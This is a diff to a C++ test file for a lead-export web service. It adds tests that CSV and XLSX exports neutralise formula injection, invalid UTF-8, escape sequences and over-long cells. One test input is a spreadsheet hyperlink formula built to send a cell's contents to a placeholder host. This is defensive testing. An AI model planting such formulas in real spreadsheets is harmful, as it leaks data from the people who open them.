@@ -4,12 +4,15 @@
 #include <gtest/gtest.h>
 
 #include <cstdio>
+#include <cstdlib>
 #include <fstream>
 #include <functional>
 #include <nlohmann/json.hpp>
 
+#include "app/services/jobs/export_rows.h"
 #include "app/services/jobs/service.h"
 #include "app/services/taxonomy.h"
+#include "app/util/text.h"
 #include "app/web/app.h"
 #include "app/web/forms.h"
 #include "tests/support/job_fixtures.h"
@@ -301,7 +304,7 @@ TEST_F(LeadRoutesTest, CsvExportReadsBackWithARealCsvReader) {
   add_lead(job_, "Pizzería, La Nona", [](auto& l) {
     l.review_status = "approved";
     l.category_text = "Pizzería";
-    l.phone = "+54 341 555-0101";
+    l.phone = "543415550101";
     l.rating = 4.0;
     l.review_count = 12;
     l.score = 75;
@@ -353,11 +356,101 @@ with open(sys.argv[1], newline="", encoding="utf-8") as f:
   EXPECT_EQ(parsed[1], nlohmann::json({"2", std::to_string(job_), "approved", "Bar \"El Puerto\"\nRosario", "gastronomia",
                                        "", "", "", "", "", "", "", "", "0", "", "1", ""}));
   EXPECT_EQ(parsed[2], nlohmann::json({"1", std::to_string(job_), "approved", "Pizzería, La Nona", "Pizzería",
-                                       "+54 341 555-0101", "", "", "Córdoba", "", "", "4.0", "12", "75",
+                                       "543415550101", "", "", "Córdoba", "", "", "4.0", "12", "75",
                                        "phone:543415550101", "", "bar"}));
 
   std::string filtered_out = body_of(get("/jobs/" + std::to_string(job_) + "/export.csv?search=zzz"));
   EXPECT_EQ(std::count(filtered_out.begin(), filtered_out.end(), '\n'), 1);
+}
+
+// Texts a business can give itself or a page can leave in a row: both files stay
+// valid, read back as stored (bad bytes as U+FFFD), and never hold a live formula.
+TEST_F(LeadRoutesTest, ExportsCarryHostileTextsSafelyAndWhole) {
+  const std::string formula = "=HIPERVINCULO(\"http://x/?\"&A1;\"clic\")";
+  const std::string bad_bytes = "Caf\xE9 \xFF\xFE fin";
+  const std::string non_characters = "Uno \xEF\xBF\xBE dos \xEF\xBF\xBF";
+  add_lead(job_, formula, [](auto& l) { l.category_group = "+cat"; l.email = "@mail"; l.city = "-Rosario"; l.rating = 0.00001; });
+  add_lead(job_, bad_bytes, [&](auto& l) { l.city = non_characters; l.category_group = "\tTab"; l.province = "\rCR"; });
+  add_lead(job_, "_x0041_ literal _X00e9_");
+
+  std::string csv = body_of(get("/jobs/" + std::to_string(job_) + "/export.csv"));
+  testing::TempDir dir;
+  std::ofstream(dir.path() / "leads.csv", std::ios::binary) << csv;
+  // Python's csv reader with strict UTF-8: a byte that is not UTF-8 fails it.
+  std::string rows = run_python(R"(import csv, json, sys
+with open(sys.argv[1], newline="", encoding="utf-8", errors="strict") as f:
+    print(json.dumps(list(csv.reader(f))))
+)",
+                                dir.path() / "leads.csv");
+  auto parsed = nlohmann::json::parse(rows, nullptr, false);
+  ASSERT_TRUE(parsed.is_array()) << rows;
+  ASSERT_EQ(parsed.size(), 4u);
+  const auto& formula_row = parsed[3];  // the oldest lead is last
+  EXPECT_EQ(formula_row[3], "'" + formula);
+  EXPECT_EQ(formula_row[4], "'+cat");
+  EXPECT_EQ(formula_row[6], "'@mail");
+  EXPECT_EQ(formula_row[8], "'-Rosario");
+  EXPECT_EQ(formula_row[11], "0.00001") << "a plain decimal, not 1e-05";
+  const auto& bytes_row = parsed[2];
+  EXPECT_EQ(bytes_row[3], "Caf\uFFFD \uFFFD\uFFFD fin");
+  EXPECT_EQ(bytes_row[4], "'\tTab");
+  EXPECT_EQ(bytes_row[9], "'\rCR");
+
+  std::ofstream(dir.path() / "leads.xlsx", std::ios::binary) << body_of(get("/jobs/" + std::to_string(job_) + "/export.xlsx"));
+  std::string read = run_python(R"(import json, sys, openpyxl
+sheet = openpyxl.load_workbook(sys.argv[1]).active
+print(json.dumps([[cell.value for cell in row] for row in sheet.iter_rows()]))
+)",
+                                dir.path() / "leads.xlsx");
+  auto book = nlohmann::json::parse(read, nullptr, false);
+  ASSERT_TRUE(book.is_array()) << read.substr(0, 2000);
+  ASSERT_EQ(book.size(), 4u) << "no row lost";
+  EXPECT_EQ(book[3][3], formula) << "a text cell, left as typed";
+  EXPECT_EQ(book[2][3], "Caf\uFFFD \uFFFD\uFFFD fin");
+  EXPECT_EQ(book[2][8], "Uno \uFFFD dos \uFFFD");
+  // openpyxl gives the stored form back as it is; the escape of "_" is for readers that
+  // decode "_xHHHH_" (Excel, LibreOffice), read back below.
+  EXPECT_EQ(book[1][3], "_x005F_x0041_ literal _x005F_X00e9_");
+
+  // LibreOffice decodes "_xHHHH_" as the standard says: the literal text comes back as
+  // stored, and no row is dropped. Its CSV filter writes UTF-8 (76), comma, quotes.
+  std::string command = "HOME=" + dir.path().string() + " soffice --headless --norestore --convert-to "
+                        "'csv:Text - txt - csv (StarCalc):44,34,76' --outdir " + (dir.path() / "lo").string() + " " +
+                        (dir.path() / "leads.xlsx").string() + " >/dev/null 2>&1";
+  ASSERT_EQ(std::system(command.c_str()), 0) << "LibreOffice (libreoffice-calc-nogui) converts the sheet";
+  std::string office = run_python(R"(import csv, json, sys
+with open(sys.argv[1], newline="", encoding="utf-8", errors="strict") as f:
+    print(json.dumps(list(csv.reader(f))))
+)",
+                                  dir.path() / "lo" / "leads.csv");
+  auto sheet = nlohmann::json::parse(office, nullptr, false);
+  ASSERT_TRUE(sheet.is_array()) << office.substr(0, 2000);
+  ASSERT_EQ(sheet.size(), 4u) << "no row lost";
+  EXPECT_EQ(sheet[1][3], "_x0041_ literal _X00e9_");
+  EXPECT_EQ(sheet[2][3], "Caf\uFFFD \uFFFD\uFFFD fin");
+  EXPECT_EQ(sheet[3][3], formula);
+}
+
+// Stored columns are bounded, so the limit of a cell is checked on the cell text itself.
+TEST(SpreadsheetCellText, CountsCharactersAsSpreadsheetsDo) {
+  std::string long_text;
+  for (int i = 0; i < 20008; ++i) long_text += "\xC3\xB1";  // "ñ": 20 008 characters, 40 016 bytes
+  EXPECT_EQ(jobs::spreadsheet_cell_text(long_text), long_text);
+  std::u32string doubled = text::code_points(jobs::spreadsheet_cell_text(long_text + long_text));
+  EXPECT_EQ(doubled.size(), 32767u);
+  EXPECT_EQ(doubled.back(), U'\u2026');
+  std::string astral;
+  for (int i = 0; i < 20000; ++i) astral += "\xF0\x9F\x8D\x95";  // a pizza: two UTF-16 units
+  std::u32string cut = text::code_points(jobs::spreadsheet_cell_text(astral));
+  EXPECT_EQ(cut.size(), 16384u) << "16 383 pizzas and the ellipsis";
+  EXPECT_EQ(cut.back(), U'\u2026');
+  std::string exact(32767, 'a');
+  EXPECT_EQ(jobs::spreadsheet_cell_text(exact), exact);
+  std::string escapes;
+  for (int i = 0; i < 5000; ++i) escapes += "_x0041_";  // 35 000 characters once escaped
+  std::string written = jobs::spreadsheet_cell_text(escapes);
+  EXPECT_LE(text::code_points(written).size(), 32767u);
+  EXPECT_EQ(written.rfind("_x005F_x0041_", 0), 0u);
 }
 
 TEST_F(LeadRoutesTest, SpreadsheetExportHoldsTheSameRowsWithTypedCells) {
@@ -428,8 +521,16 @@ TEST_F(LeadRoutesTest, TaxonomyAddsListsAndDeletesAliases) {
 
   EXPECT_EQ(post("/taxonomy", {{"alias", ""}, {"category_group", "salud"}}).status, 422);
   EXPECT_EQ(post("/taxonomy", {{"alias", "x"}}).status, 422);
-  EXPECT_EQ(post("/taxonomy", {{"alias", "¡¿?!"}, {"category_group", "varios"}}).status, 303);
-  EXPECT_NE(body_of(get("/taxonomy")).find("(vacío)"), std::string::npos) << "an empty alias is listed";
+  // Text of only signs normalizes to nothing: refused for that, whether or not an empty alias exists.
+  for (int attempt = 0; attempt < 2; ++attempt) {
+    Response empty = post("/taxonomy", {{"alias", "¡¿?!"}, {"category_group", "varios"}});
+    EXPECT_EQ(empty.status, 422);
+    EXPECT_NE(empty.body.find("El alias queda vacío"), std::string::npos);
+  }
+  Response empty_group = post("/taxonomy", {{"alias", "kiosco"}, {"category_group", "???"}});
+  EXPECT_EQ(empty_group.status, 422);
+  EXPECT_NE(empty_group.body.find("La categoría queda vacía"), std::string::npos);
+  EXPECT_EQ(taxonomy.list_aliases().size(), count);
 
   long long parrilla = 0;
   for (const auto& alias : taxonomy.list_aliases()) {
